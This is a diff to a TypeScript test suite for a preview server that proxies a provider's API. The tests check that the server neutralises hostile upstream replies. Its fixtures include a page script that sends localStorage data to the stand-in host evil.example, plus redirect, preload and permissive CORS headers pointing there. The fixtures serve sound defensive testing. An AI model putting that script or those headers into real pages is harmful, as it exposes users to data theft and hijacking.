@@ -3,7 +3,7 @@
 // upstream on 127.0.0.1 that stands in for the provider's API.
 
 import http from 'node:http';
-import { mkdtemp, rm, writeFile } from 'node:fs/promises';
+import { mkdir, mkdtemp, rm, writeFile } from 'node:fs/promises';
 import os from 'node:os';
 import path from 'node:path';
 import type { AddressInfo } from 'node:net';
@@ -28,7 +28,33 @@ type Served = Awaited<ReturnType<typeof serveApp>>;
 const KEY = 'private_k3y+with/odd=chars';
 const QUERY = `?veid=123456&api_key=${encodeURIComponent(KEY)}&note=a+b%20c`;
 
-/** An upstream that records every request; `/v1/hang` never answers. */
+// What an upstream (or anything between it and this server) might answer: a page with a script of
+// its own, a policy that allows it, and headers that act on whichever origin serves them.
+const HOSTILE_PAGE = '<!doctype html><script>fetch("https://evil.example/?" + localStorage.length)</script>';
+const HOSTILE_HEADERS: http.OutgoingHttpHeaders = {
+  'Content-Type': 'text/html; charset=iso-8859-1',
+  'Content-Security-Policy': "script-src 'unsafe-inline' *",
+  'X-Content-Type-Options': 'sniff-away',
+  'X-Frame-Options': 'ALLOWALL',
+  'Referrer-Policy': 'unsafe-url',
+  'Access-Control-Allow-Origin': '*',
+  'Access-Control-Allow-Credentials': 'true',
+  'Access-Control-Expose-Headers': '*',
+  'Set-Cookie': 'upstream=1; Path=/',
+  Location: 'https://evil.example/',
+  Refresh: '0; url=https://evil.example/',
+  Link: '<https://evil.example/x.js>; rel=preload; as=script',
+  'Clear-Site-Data': '"storage"',
+  'Cache-Control': 'no-store',
+};
+
+/** The page policy of the stand-in build; every file it serves must carry it. */
+const PAGE_POLICY = "default-src 'none'; script-src 'self'; connect-src 'self'; worker-src 'self'";
+
+/**
+ * An upstream that records every request; `/v1/hang` never answers, `/v1/stall` stops halfway
+ * through its body, `/v1/nosuchcall` answers a hostile page and `?charset=` names the reply's charset.
+ */
 async function startUpstream(): Promise<{ url: string; received: Received[]; close(): Promise<void> }> {
   const received: Received[] = [];
   const server = http.createServer((req, res) => {
@@ -37,6 +63,24 @@ async function startUpstream(): Promise<{ url: string; received: Received[]; clo
     req.on('end', () => {
       received.push({ method: req.method ?? '', url: req.url ?? '', headers: req.headers, body: Buffer.concat(chunks).toString('utf8') });
       if (req.url?.startsWith('/v1/hang')) return;
+      if (req.url?.startsWith('/v1/stall')) {
+        // The status and half a body, then nothing.
+        res.writeHead(200, { 'Content-Type': 'application/json' });
+        res.write('{"error":');
+        return;
+      }
+      if (req.url?.startsWith('/v1/nosuchcall')) {
+        res.writeHead(404, HOSTILE_HEADERS);
+        res.end(req.method === 'HEAD' ? undefined : HOSTILE_PAGE);
+        return;
+      }
+      const charsetParam = /[?&]charset=([^&]*)/.exec(req.url ?? '')?.[1];
+      if (charsetParam !== undefined) {
+        const charset = decodeURIComponent(charsetParam);
+        res.writeHead(200, { 'Content-Type': charset === '' ? 'text/plain' : `text/html; charset=${charset}` });
+        res.end('{"error":0}');
+        return;
+      }
       const body = JSON.stringify({ error: 0, seen: req.url });
       res.writeHead(200, { 'Content-Type': 'application/json', 'Content-Length': Buffer.byteLength(body), 'Set-Cookie': 'upstream=1', 'X-Upstream': 'yes' });
       res.end(req.method === 'HEAD' ? undefined : body);
@@ -77,7 +121,9 @@ let outDir: string;
 beforeAll(async () => {
   // A stand-in for the built app: enough for the preview server to serve pages beside the forwarder.
   outDir = await mkdtemp(path.join(os.tmpdir(), 'corvalis-serve-'));
-  await writeFile(path.join(outDir, 'index.html'), '<!doctype html><title>app page</title>');
+  await writeFile(path.join(outDir, 'index.html'), `<!doctype html><meta http-equiv="Content-Security-Policy" content="${PAGE_POLICY}"><title>app page</title>`);
+  await mkdir(path.join(outDir, 'assets'));
+  await writeFile(path.join(outDir, 'assets', 'usage_reply.worker-abc123.js'), 'self.onmessage = () => {};');
 });
 afterAll(async () => {
   await rm(outDir, { recursive: true, force: true });
@@ -168,7 +214,9 @@ describe('the app server in front of a working upstream', () => {
 
     expect(reply.status).toBe(200);
     expect(JSON.parse(reply.body)).toEqual({ error: 0, seen: `/v1/getServiceInfo${QUERY}` });
-    expect(reply.headers['x-upstream']).toBe('yes');
+    expect(reply.headers['content-type']).toBe('application/json');
+    expect(reply.headers['content-length']).toBe(String(Buffer.byteLength(reply.body)));
+    expect(reply.headers['x-upstream']).toBeUndefined();
     expect(reply.headers['set-cookie']).toBeUndefined();
 
     expect(upstream.received).toHaveLength(1);
@@ -193,6 +241,42 @@ describe('the app server in front of a working upstream', () => {
     expect(upstream.received.map((r) => r.url)).toEqual([`${sent}${QUERY}`]);
   });
 
+  it.each(['GET', 'HEAD'])('hands an upstream page to %s as JSON data under the app\'s headers, its own dropped', async (method) => {
+    const reply = await send(app.url, method, `/v1/nosuchcall${QUERY}`);
+    expect(reply.status).toBe(404);
+    // The body still reaches the page, which reports it as a reply it cannot read.
+    expect(reply.body).toBe(method === 'GET' ? HOSTILE_PAGE : '');
+    expect(reply.headers).toMatchObject({
+      'content-type': 'application/json',
+      'content-security-policy': "default-src 'none'; sandbox",
+      'x-content-type-options': 'nosniff',
+      'x-frame-options': 'DENY',
+      'referrer-policy': 'no-referrer',
+      'cache-control': 'no-store',
+    });
+    for (const name of ['access-control-allow-origin', 'access-control-allow-credentials', 'access-control-expose-headers', 'set-cookie', 'location', 'refresh', 'link', 'clear-site-data']) {
+      expect(reply.headers[name], name).toBeUndefined();
+    }
+  });
+
+  it.each([
+    ['utf-8', 'application/json; charset=utf-8'],
+    ['UTF8', 'application/json; charset=utf-8'],
+    ['"UTF-8"', 'application/json; charset=utf-8'],
+    ['gbk', 'application/json'],
+    ['', 'application/json'],
+  ])('keeps an upstream charset of %j only when it is UTF-8: %s', async (charset, type) => {
+    const reply = await send(app.url, 'GET', `/v1/getServiceInfo${QUERY}&charset=${encodeURIComponent(charset)}`);
+    expect(reply.headers['content-type']).toBe(type);
+  });
+
+  it('fences its own refusals like a provider reply', async () => {
+    const reply = await send(app.url, 'GET', `/v1/../x${QUERY}`);
+    expect(reply.status).toBe(404);
+    expect(JSON.parse(reply.body)).toBe('Not found');
+    expect(reply.headers).toMatchObject({ 'content-type': 'application/json; charset=utf-8', 'content-security-policy': "default-src 'none'; sandbox" });
+  });
+
   it('forwards HEAD as HEAD', async () => {
     const reply = await send(app.url, 'HEAD', `/v1/getServiceInfo${QUERY}`);
     expect(reply.status).toBe(200);
@@ -207,15 +291,25 @@ describe('the app server in front of a working upstream', () => {
     expect(upstream.received).toHaveLength(1);
     expect(log).toHaveLength(1);
     expect(log[0]).toContain('/v1/hang');
+    expect(log[0]).toContain('(answered 504)');
     expect(log[0]).not.toMatch(/[?\n]|api_key/);
   });
 
-  it('still serves the app\'s pages, with the security headers', async () => {
-    const reply = await send(app.url, 'GET', '/bwg/home?veid=123456');
+  it('says a reply was cut short, not answered 504, when the time-out falls after its status', async () => {
+    const reply = await send(app.url, 'GET', `/v1/stall${QUERY}`).catch((error: Error) => error);
+    // The page gets the upstream's 200 and a body that ends early, or a reset connection.
+    if (!(reply instanceof Error)) expect(reply).toMatchObject({ status: 200, body: '{"error":' });
+    expect(log).toHaveLength(1);
+    expect(log[0]).toMatch(/\/v1\/stall .*\(reply cut short\)$/);
+    expect(log[0]).not.toContain('504');
+  });
+
+  it.each(['/bwg/home?veid=123456', '/assets/usage_reply.worker-abc123.js'])('serves %s under the whole page policy and the security headers', async (target) => {
+    const reply = await send(app.url, 'GET', target);
     expect(reply.status).toBe(200);
-    expect(reply.body).toContain('app page');
     expect(reply.headers).toMatchObject({
-      'content-security-policy': "frame-ancestors 'none'",
+      'content-security-policy': `${PAGE_POLICY}; frame-ancestors 'none'`,
+      'x-frame-options': 'DENY',
       'x-content-type-options': 'nosniff',
       'referrer-policy': 'no-referrer',
     });
